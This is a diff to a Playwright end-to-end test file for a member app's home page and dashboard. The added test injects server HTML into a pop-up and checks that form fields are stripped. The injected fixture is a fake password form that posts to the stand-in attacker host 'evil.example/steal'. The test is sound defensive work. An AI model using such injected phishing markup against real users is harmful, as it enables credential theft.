@@ -2,6 +2,7 @@ import { expect, test, type Page } from '@playwright/test';
 import {
   closeHomePopUp,
   DEMO_MEMBER,
+  DEMO_SITE,
   expectRoute,
   openRoute,
   signIn,
@@ -72,10 +73,9 @@ test('a member is greeted on the home page, opens the dashboard, copies the refe
   expect(dashboardRequests()).toBe(1);
 
   await dashboard.getByRole('button', { name: 'Copy' }).click();
-  const origin = new URL(page.url()).origin;
   await expect
     .poll(() => page.evaluate(() => navigator.clipboard.readText()))
-    .toBe(`${origin}/site/signup?UrlIdno=Vk1aNnRxQTJ3Yk09`);
+    .toBe(`${DEMO_SITE}signup?UrlIdno=Vk1aNnRxQTJ3Yk09`);
 
   await dashboard.getByRole('button', { name: 'Live Business Statistics' }).click();
   await expectRoute(page, '/LiveStatistics');
@@ -91,4 +91,34 @@ test('a member is greeted on the home page, opens the dashboard, copies the refe
   // Back on the dashboard: the same screen, no new request and no pop-ups again.
   await expect(topScreen(page).getByRole('dialog')).toHaveCount(0);
   expect(dashboardRequests()).toBe(2);
+});
+
+test('a pop-up of server HTML shows no form fields, and its link opens outside the app', async ({ page }) => {
+  const popUp =
+    '<p>Your KYC needs a look.</p>' +
+    '<form action="https://evil.example/steal" method="post"><p>Confirm your password</p>' +
+    '<input type="password" name="pwd"><button type="submit">Send</button></form>' +
+    `<p><a href="${DEMO_SITE}Terms.html">Read the terms</a></p>`;
+  await page.route('**/MobileAPP/api/Mobile/Dashboard', async (route) => {
+    const response = await route.fetch();
+    const reply: unknown = await response.json();
+    const rows = (reply as { Profiledetals?: Record<string, unknown>[] }).Profiledetals;
+    if (rows?.[0]) rows[0].PopUpMsg = popUp;
+    await route.fulfill({ response, json: reply });
+  });
+  await signIn(page, DEMO_MEMBER.id, DEMO_MEMBER.password);
+  await expectRoute(page, '/MainView');
+  const greeting = topScreen(page).getByRole('dialog', { name: 'Announcement' });
+  await expect(greeting).toContainText('Confirm your password');
+  await expect(greeting.locator('form, input, button[type="submit"]')).toHaveCount(0);
+
+  const appPage = page.url();
+  const [opened] = await Promise.all([
+    page.context().waitForEvent('page'),
+    greeting.getByRole('link', { name: 'Read the terms' }).click(),
+  ]);
+  await expect.poll(() => opened.url()).toBe(`${DEMO_SITE}Terms.html`);
+  expect(page.url()).toBe(appPage);
+  await expectRoute(page, '/MainView');
+  await opened.close();
 });
